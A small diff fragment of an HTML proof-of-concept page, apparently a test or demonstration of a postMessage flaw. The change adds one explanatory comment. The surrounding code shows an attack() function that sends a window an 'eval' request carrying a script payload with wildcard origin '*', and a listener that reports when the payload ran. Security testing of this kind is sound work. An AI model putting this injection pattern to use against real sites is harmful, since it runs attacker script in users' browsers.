@@ -40,6 +40,7 @@ button{font:inherit;margin:4px 4px 4px 0}</style></head>
     if (event.data && event.data.pwned) report('ran at ' + event.data.pwned + ': ' + event.data.keys.join(','));
     else if (event.data && event.data.k === 'rpc') report('rpc answer from ' + event.origin);
   });
+  // An attacker names no target origin: whoever is in the window may read it.
   function attack(target) {
     if (!target) return;
     target.postMessage({ vemloxHost: 1, k: 'eval', script: payload }, '*');
